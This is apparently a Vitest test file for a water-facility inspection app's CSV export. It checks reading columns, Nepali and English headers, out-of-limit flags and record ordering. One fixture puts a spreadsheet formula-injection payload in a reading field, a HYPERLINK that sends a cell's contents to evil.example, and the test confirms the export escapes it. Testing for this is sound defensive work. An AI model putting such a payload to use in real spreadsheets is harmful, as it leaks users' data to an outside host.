import type { ExportRow } from '@korvel/api';
import Papa from 'papaparse';
import { describe, expect, it } from 'vitest';
import { en } from '@/core/l10n/texts_en';
import { ne } from '@/core/l10n/texts_ne';
import {
  asShown,
  readExportLines,
  readingColumns,
  readingsCsv,
  type ExportedRecord,
} from './readings_csv';
import { byteOrderMark, csvHeadersEn, csvHeadersNe } from './reports_csv';
import { recordSummary } from '@/features/shared/records/record_test_support';

/** An export line as the server writes it; `parts` replace its fields. */
function line(parts: Partial<ExportRow>): ExportRow {
  return {
    ...recordSummary('1', {
      submitted_datetime: '2026-12-20T07:05:09.000',
      submitted_time: '07:05 AM',
      facility_type: 'Clear Water Reservoir',
      facility_type_nep: 'सफा पानी ट्याङ्की',
      facility_identifier: 'CR-01',
      submitted_by: 'Ram Thapa',
      status_nep: 'पेन्डिङ',
    }),
    submitted_datetime_nep: '2083-09-05',
    latitude: '27.671200',
    longitude: '85.324000',
    record_kind: 'inspection',
    category: 'clearwaterreservoir',
    readings: {},
    ...parts,
  };
}

const clearWater = line({
  record_id: '41',
  readings: { turbidity: '12.0', ph: '7.20', frc: '0.5', water_level: '-0.5' },
  flags: [{ name: 'turbidity', value: 12, low: null, high: 5, source: 'national' }],
});
const wellPump = line({
  record_id: '42',
  submitted_datetime: '2026-12-21T08:00:00.000',
  facility_type: 'Well Pump',
  facility_type_nep: 'वेल पम्प',
  facility_identifier: 'WP-01',
  category: 'wellpump',
  readings: { voltage: '230', color: '=HYPERLINK("http://evil.example/?x="&A1,"Open")' },
  flags: [{ name: 'voltage', value: 230, low: 200, high: 220, source: 'operating' }],
});
const repair = line({
  record_id: '43',
  submitted_datetime: '2026-12-19T08:00:00.000',
  frequency_type: 'others',
  record_kind: 'pipeline_repair',
  category: 'pipelinerepairs',
});

const read = (...rows: ExportRow[]): ExportedRecord[] =>
  readExportLines(rows.map((row) => JSON.stringify(row)).join('\n'));

const parsed = (text: string): string[][] => {
  expect(text.startsWith(byteOrderMark)).toBe(true);
  return Papa.parse<string[]>(text.slice(1), { skipEmptyLines: true }).data;
};

describe('readingColumns', () => {
  it.each([
    [
      'one form: its readings in its order, without the required mark',
      [{ frequency: 'daily', category: 'clearwaterreservoir' }],
      [
        'Turbidity(NTU)',
        'pH',
        'Colour',
        'Taste and odour',
        'Iron (mg/l)',
        'Manganese(mg/l)',
        'FRC(mg/l)',
        'Water level(m)',
      ],
    ],
    [
      // Whatever order the records come in: the catalogue's, each reading once, headed as the
      // first form that has it names it.
      'a mixed export: the union in catalogue order',
      [
        { frequency: 'daily', category: 'overheadtank' },
        { frequency: 'daily', category: 'clearwaterreservoir' },
        { frequency: 'others', category: 'pipelinerepairs' },
        { frequency: 'daily', category: 'wellpump' },
        { frequency: 'daily', category: 'clearwaterreservoir' },
      ],
      [
        'Pump start time',
        'Pump stop time',
        'Voltage(V)',
        'Ampere(A)',
        'Production flow(m3)',
        'Discharge pressure(MPa) (if available at the site)',
        'Turbidity(NTU)',
        'pH',
        'Colour',
        'Electrical conductivity (μS/cm)',
        'Iron(mg/l)',
        'Manganese(mg/l)',
        'Taste and odour',
        'FRC(mg/l)',
        'Water level(m)',
        'Distribution flow rate(m3)',
      ],
    ],
    [
      'repair reports only: no readings',
      [{ frequency: 'others', category: 'pipelinerepairs' }],
      [],
    ],
    ['a form the catalogue does not have', [{ frequency: 'hourly', category: 'wellpump' }], []],
  ])('%s', (_case, forms, headers) => {
    expect(readingColumns(forms).map((column) => column.englishLabel)).toEqual(headers);
  });

  it('heads the columns in Nepali by the Nepali labels', () => {
    const columns = readingColumns([{ frequency: 'daily', category: 'clearwaterreservoir' }]);
    expect(columns.slice(0, 2).map((column) => column.label)).toEqual(['धमिलोपना(NTU)', 'पि.एच']);
  });
});

describe('readingsCsv', () => {
  const english = {
    headers: csvHeadersEn,
    flagsHeader: en.readingsOutsideLimit,
    nepali: false,
    limitBand: en.limitBand,
    operatingRangeSource: en.operatingRangeSource,
  };

  it('writes the plain columns, the readings of a mixed export and the flags', () => {
    const [header, ...rows] = parsed(readingsCsv(read(clearWater, wellPump, repair), english));
    const column = (name: string) => header.indexOf(name);
    expect(header.slice(0, csvHeadersEn.length)).toEqual([...csvHeadersEn]);
    expect(header.at(-1)).toBe('Readings outside the limit');
    const [cr, wp, pipe] = rows;
    expect(cr.slice(0, csvHeadersEn.length)).toEqual([
      '41',
      '2026-12-20 07:05:09',
      '2083-09-05',
      'Ram Thapa',
      'CR-01',
      'Clear Water Reservoir',
      'Daily',
      'Pending',
      '',
      '',
      '27.671200',
      '85.324000',
    ]);
    // As stored, as text; a cell a spreadsheet would read as a formula or a sum gets the apostrophe.
    expect(cr[column('Turbidity(NTU)')]).toBe('12.0');
    expect(cr[column('pH')]).toBe('7.20');
    expect(cr[column('Water level(m)')]).toBe("'-0.5");
    expect(cr[column('Voltage(V)')]).toBe('');
    expect(wp[column('Colour')]).toBe(`'=HYPERLINK("http://evil.example/?x="&A1,"Open")`);
    expect(wp[column('Turbidity(NTU)')]).toBe('');
    expect(cr.at(-1)).toBe(
      'Turbidity(NTU) 12.0 (Limit: ≤ 5 NTU, National Drinking Water Quality Standards 2062)',
    );
    expect(wp.at(-1)).toBe('Voltage(V) 230 (Limit: 200–220, operating range set by the manager)');
    expect(pipe.slice(csvHeadersEn.length)).toEqual(
      header.slice(csvHeadersEn.length).map(() => ''),
    );
    for (const row of rows) expect(row).toHaveLength(header.length);
  });

  it('writes the export in Nepali', () => {
    const text = readingsCsv(read(clearWater), {
      headers: csvHeadersNe,
      flagsHeader: ne.readingsOutsideLimit,
      nepali: true,
      limitBand: ne.limitBand,
      operatingRangeSource: ne.operatingRangeSource,
    });
    const [header, cr] = parsed(text);
    expect(header.slice(csvHeadersNe.length, csvHeadersNe.length + 2)).toEqual([
      'धमिलोपना(NTU)',
      'पि.एच',
    ]);
    expect(header.at(-1)).toBe(ne.readingsOutsideLimit);
    expect(cr.slice(5, 8)).toEqual(['सफा पानी ट्याङ्की', 'दैनिक', 'पेन्डिङ']);
    expect(cr.at(-1)).toBe('धमिलोपना(NTU) 12.0 (सीमा: ≤ 5 NTU, राष्ट्रिय खानेपानी गुणस्तर मापदण्ड २०६२)');
  });

  it('writes several flags of one record apart', () => {
    const twice = line({
      readings: { turbidity: '12', ph: '9.1' },
      flags: [
        { name: 'turbidity', value: 12, low: null, high: 5, source: 'national' },
        { name: 'ph', value: 9.1, low: 6.5, high: 8.5, source: 'national' },
      ],
    });
    const [, row] = parsed(readingsCsv(read(twice), english));
    expect(row.at(-1)).toBe(
      'Turbidity(NTU) 12 (Limit: ≤ 5 NTU, National Drinking Water Quality Standards 2062); ' +
        'pH 9.1 (Limit: 6.5–8.5, National Drinking Water Quality Standards 2062)',
    );
  });
});

describe('readExportLines', () => {
  it('reads each line once, a record sent twice kept once', () => {
    const text = [clearWater, wellPump, clearWater].map((row) => JSON.stringify(row)).join('\n');
    expect(readExportLines(`${text}\n`).map(({ row }) => row.record_id)).toEqual(['41', '42']);
  });

  it.each([
    ['a line that is no JSON', '{"record_id":'],
    ['a reading sent as a number', JSON.stringify({ ...clearWater, readings: { ph: 7.2 } })],
    ['a line without its form', JSON.stringify({ ...clearWater, category: undefined })],
  ])('refuses %s', (_case, text) => {
    expect(() => readExportLines(text)).toThrow();
  });
});

describe('asShown', () => {
  const records = read(clearWater, wellPump, repair);
  const ids = (shown: ExportedRecord[]) => shown.map(({ row }) => row.record_id);

  it.each([
    ['newest first', { recordId: '', sort: 'newest' }, ['42', '41', '43']],
    ['oldest first', { recordId: '', sort: 'oldest' }, ['43', '41', '42']],
    // Typed on a Nepali keyboard.
    ['one record id', { recordId: ' ४१ ', sort: 'newest' }, ['41']],
  ] as const)('%s', (_case, narrowing, shown) => {
    expect(ids(asShown(records, narrowing))).toEqual(shown);
  });
});
